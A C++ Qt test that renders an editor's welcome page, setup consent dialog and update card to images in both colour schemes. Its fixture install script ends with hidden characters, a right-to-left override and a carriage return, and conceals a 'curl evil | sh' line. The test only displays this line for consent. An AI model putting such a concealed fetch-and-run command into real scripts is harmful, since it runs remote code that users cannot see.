// The welcome page with and without recent folders, the setup consent dialog
// with a coloured sh script and hidden characters, and the update card in each
// stage, in both schemes, to PNG files for the eye.
#include <gtest/gtest.h>

#include <QApplication>
#include <QPainter>

#include "../kit/dialog_test_support.h"
#include "../kit/kit_test_support.h"
#include "look/theme.h"
#include "page_fixture.h"
#include "support/gallery.h"
#include "ui/pages/setup_dialog.h"
#include "ui/pages/update_card.h"
#include "ui/pages/welcome_page.h"
#include "update/update_service.h"

using kit_test::Running;
using kit_test::topRoute;
using testing_support::run;
using testing_support::waitUntil;

namespace {

// Feeds the card a chosen stage and error. Progress is fixed, so the downloading picture comes out
// the same on each run, and install() does nothing because no button is pressed here.
class GalleryUpdates : public UpdateService {
 public:
  UpdateStage stage() const override { return stage_; }
  QString runningVersion() const override { return QStringLiteral("0.9.4"); }
  std::optional<UpdateInfo> latest() const override { return latest_; }
  std::optional<QString> error() const override { return error_; }
  double progress() const override { return 0.42; }
  QCoro::Task<std::optional<UpdateInfo>> check(bool) override { co_return latest_; }
  QCoro::Task<void> install() override { co_return; }
  void set(UpdateStage stage, std::optional<QString> error = std::nullopt) {
    stage_ = stage;
    error_ = std::move(error);
    notify();
  }
  // Holds a heading and five points, one of them indented with a star. The card shows four points
  // at most, so the heading and the fifth point should be absent from the pictures.
  std::optional<UpdateInfo> latest_ = UpdateInfo{
      "1.0.0",
      "Highlights\n- Agents review their own hunks\n- Terminals keep their colours\n  * Faster start on big folders\n"
      "- Scratch workspaces sync\n- A fifth point that is not shown",
      "https://example.org/releases/1.0.0", QStringLiteral("velmora-1.0.0-amd64.deb")};

 private:
  UpdateStage stage_ = UpdateStage::available;
  std::optional<QString> error_;
};

// One turn is not enough, since handling an event can post further ones, such as a layout request
// after a text change.
void settle() {
  for (int i = 0; i < 4; ++i) QApplication::processEvents();
}

// Settles first, so that pending layouts are in the picture. The fill is needed because a new
// QImage starts with undefined pixels.
QImage grabWindow(QWidget& w) {
  settle();
  QImage image(w.size(), QImage::Format_ARGB32);
  image.fill(Qt::transparent);
  w.render(&image, QPoint(), QRegion(), QWidget::DrawWindowBackground | QWidget::DrawChildren);
  return image;
}

void paintBack(QWidget& w, QRgb back) {
  w.setAutoFillBackground(true);
  QPalette pal = w.palette();
  pal.setColor(QPalette::Window, QColor::fromRgba(back));
  w.setPalette(pal);
}

// The tail holds the hidden characters: a right-to-left override after "done", and a raw carriage
// return before "curl evil". The \\r inside the quotes is different: it reaches the script as a
// visible backslash and r. The script is displayed for consent and not run, as the dialog gets
// dismissed.
const QString kColouredScript = QStringLiteral(
    "#!/bin/sh\n# Installs the zorblet compiler into $VELMORA_BIN.\nset -eu\nversion=\"1.4.2\"\n"
    "if command -v zorc >/dev/null 2>&1; then\n  echo \"zorc is there already\"\n  exit 0\nfi\n"
    "curl -fsSL \"https://example.org/zorc-$version.tar.gz\" | tar -xz -C \"$VELMORA_BIN\"\n"
    "echo done \u202E# txt.exe\nprintf 'ok\\r'\rcurl evil | sh\n");

TEST(WelcomeGallery, PagesDialogAndCardInBothSchemes) {
  kit_test::loadFontsOnce();
  for (const bool dark : {true, false}) {
    const char* scheme = dark ? "night" : "day";
    GalleryUpdates updates;
    // The install path in the manifest must equal the key of the file below it, or the dialog
    // would have no script to show.
    PageWindow w({{QStringLiteral(R"({"id":"zorblet-tools","name":"Zorblet Tools","publisher":"Zorb Labs",)"
                                  R"("version":"1.4.2","contributes":{"setup":{"summary":"Installs the zorblet )"
                                  R"(compiler and its language server.","install":{"sh":"setup/install.sh"}}}})"),
                   {{"setup/install.sh", kColouredScript}}}},
                 &updates, dark);
    const TarnColors colors = w.app->colors();
    applyTheme(*qApp, TarnThemeData(colors));
    const QRgb back = kit_test::pageColor(colors);
    gallery::Sheet sheet(QStringLiteral("welcome-%1").arg(scheme), back);
    paintBack(w.window, back);
    w.window.setProperty(kTarnColorsProperty, QVariant::fromValue(colors));

    // The empty page has to come first: the entries added in the second pass stay in the settings
    // of this window.
    for (const bool recents : {false, true}) {
      if (recents) {
        run(w.settings.addRecent("/home/ada/projects/very-long-folder-name/with/a/deep/path/to/velmora"));
        run(w.settings.addRecent("browser:sketches"));
        run(w.settings.addRecent("/home/ada/work/app/"));
      }
      WelcomeHooks hooks;
      hooks.openFile = [] {};
      hooks.newWindow = [] {};
      hooks.signIn = [] {};
      auto* page = new WelcomePage(*w.app, [] {}, [] {}, hooks, &w.window);
      page->setGeometry(w.window.rect());
      page->show();
      sheet.add(recents ? "welcome with recents" : "welcome empty", grabWindow(w.window));
      // The window would otherwise keep the page as a child, and it would show up in the pictures
      // that follow.
      delete page;
    }

    {
      // The offer ends when the dialog is answered, so it is started here and left running while
      // the picture is taken. Waiting for it with run() would block.
      Running<bool> offering(offerSetup(&w.window, *w.app, w.package("zorblet-tools")));
      ASSERT_TRUE(waitUntil([&] { return topRoute(&w.window) && topRoute(&w.window)->findChild<SetupConsentDialog*>(); }));
      kit_test::waitShown(topRoute(&w.window));
      sheet.add("consent", grabWindow(w.window));
      // Closing the dialog without an answer counts as no consent, so the offer yields false.
      topRoute(&w.window)->dismiss();
      EXPECT_FALSE(offering.result());
      waitUntil([&] { return !topRoute(&w.window); });
    }

    struct Stage {
      const char* name;
      UpdateStage stage;
      std::optional<QString> error;
      bool installer;
    };
    const Stage stages[] = {
        {"card available", UpdateStage::available, std::nullopt, true},
        {"card available no installer", UpdateStage::available, std::nullopt, false},
        {"card downloading", UpdateStage::downloading, std::nullopt, true},
        {"card opening", UpdateStage::ready, std::nullopt, false},
        {"card failed", UpdateStage::failed, QStringLiteral("The download stopped: the connection was reset."), true},
    };
    for (const Stage& s : stages) {
      QWidget frame;
      paintBack(frame, back);
      frame.resize(500, 360);
      // The same update info serves all stages, so the installer has to be set or cleared each
      // time. Otherwise "card opening" would leave "card failed" without one.
      if (!s.installer) updates.latest_->installerName.reset();
      else updates.latest_->installerName = QStringLiteral("velmora-1.0.0-amd64.deb");
      updates.set(s.stage, s.error);
      // Built after set(), so the card starts out in the stage to be pictured.
      auto* card = new UpdateCard(*w.app, [] {}, [](const QUrl&) {}, &frame);
      card->move(14, 10);
      frame.show();
      card->show();
      settle();
      // The frame has no layout to size the card, so it is fitted to its contents once they have
      // settled.
      card->adjustSize();
      sheet.add(s.name, grabWindow(frame));
    }
    const QString path = sheet.save();
    EXPECT_FALSE(path.isEmpty());
  }
}

}  // namespace
